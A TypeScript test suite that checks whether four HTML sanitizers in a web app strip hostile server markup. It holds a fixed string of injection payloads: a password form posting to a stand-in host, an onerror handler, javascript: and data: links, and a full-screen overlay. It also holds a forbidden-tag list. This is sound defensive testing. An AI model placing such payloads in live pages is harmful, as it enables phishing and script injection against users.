/*
 * Feeds one hostile markup text through four functions that prepare server markup for display, and
 * puts each result through the same four checks. The result is parsed into an element, so the
 * checks look at the DOM the markup produces rather than compare strings. Each function runs once,
 * while the suite is being collected; the tests only read that parsed view, so their order does
 * not matter.
 */
import { sanitizeWelcomeMarkup } from './accounts/welcome/welcome-markup';
import { buildWorkingHoursBody } from './core/startup/working-hours-notice/working-hours-markup';
import { sanitizeServerMarkup } from './core/utils/server-markup';
import { MenuLabelMarkup } from './shell/member-area/menu-label-markup';

/** Every place that shows server markup, each as a function from the server's markup to what is shown. */
const SINKS: [string, (markup: string) => string][] = [
  ['the shared rules (help texts)', sanitizeServerMarkup],
  ['the welcome texts', sanitizeWelcomeMarkup],
  ['a side-menu title', (markup) => new MenuLabelMarkup().sanitize(markup)],
  ['the working-hours notice', (markup) => buildWorkingHoursBody([{ message: markup }], {})],
];

/** One hostile welcome text: it asks for the password, posts it elsewhere, covers the screen and embeds pages. */
const HOSTILE = [
  '<p>Hello <b>there</b> <a href="https://help.example/start">start</a></p>',
  '<form action="https://other.test/steal" method="post"><input type="password" name="p"><button>Go</button></form>',
  '<textarea name="t">x</textarea><select name="s"><option>a</option></select>',
  '<style>body { display: none }</style>',
  '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Cover</div>',
  '<iframe src="https://other.test/frame"></iframe>',
  '<object data="https://other.test/thing"></object><embed src="https://other.test/thing">',
  '<svg><foreignObject><form action="https://other.test/svg"><input name="q"></form></foreignObject></svg>',
  '<img src="https://cdn.example/pic.png" onerror="alert(1)">',
  '<a href="javascript:alert(1)">js</a><a href="data:text/html,x">data</a><a href="ftp://other.test/">ftp</a>',
  '<a href="/login">relative</a><a href="//other.test/">no scheme</a>',
  '<a href="mailto:help@example.com">mail</a><a href="tel:+441234">call</a>',
].join('');

const FORBIDDEN = 'form, input, button, textarea, select, style, iframe, object, embed, script';
const OPENABLE = /^(?:https?|mailto|tel):/i;

function shown(markup: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = markup;
  return holder;
}

describe.each(SINKS)('server markup shown by %s', (_, sink) => {
  // This runs in the describe body, before any test starts, so a sink that throws breaks the
  // collection of the suite instead of failing one test.
  const view = shown(sink(HOSTILE));
  const elements = [...view.querySelectorAll('*')];

  it('keeps no element that takes input, posts, styles or embeds', () => {
    expect(view.querySelectorAll(FORBIDDEN)).toHaveLength(0);
  });

  it('keeps no style attribute and no handler', () => {
    // On HTML elements in an HTML document, attribute names are stored in lower case, so the "on"
    // prefix also matches a handler written as "onError".
    const attributes = elements.flatMap((element) => element.getAttributeNames());
    expect(attributes.filter((name) => name === 'style' || name.startsWith('on'))).toEqual([]);
  });

  it('keeps only http, https, mailto and tel addresses', () => {
    // An absent attribute gives null and is dropped. An empty one stays in the list and would fail
    // the scheme test below.
    const addresses = elements.flatMap((element) =>
      ['href', 'src', 'action', 'formaction', 'data', 'xlink:href']
        .map((name) => element.getAttribute(name))
        .filter((value): value is string => value !== null),
    );
    expect(addresses.filter((address) => !OPENABLE.test(address))).toEqual([]);
    // Without this, a sink that removed every link would pass the check above. Other addresses
    // that pass the scheme test, such as that of the image, may be present too.
    expect(addresses).toEqual(
      expect.arrayContaining(['https://help.example/start', 'mailto:help@example.com', 'tel:+441234']),
    );
  });

  it('keeps the formatting and the text', () => {
    expect(view.querySelector('b')?.textContent).toBe('there');
    // "Cover" is the text of the div with the full-screen style: the style has to go, but the
    // words inside must stay.
    expect(view.textContent).toContain('Cover');
  });
});
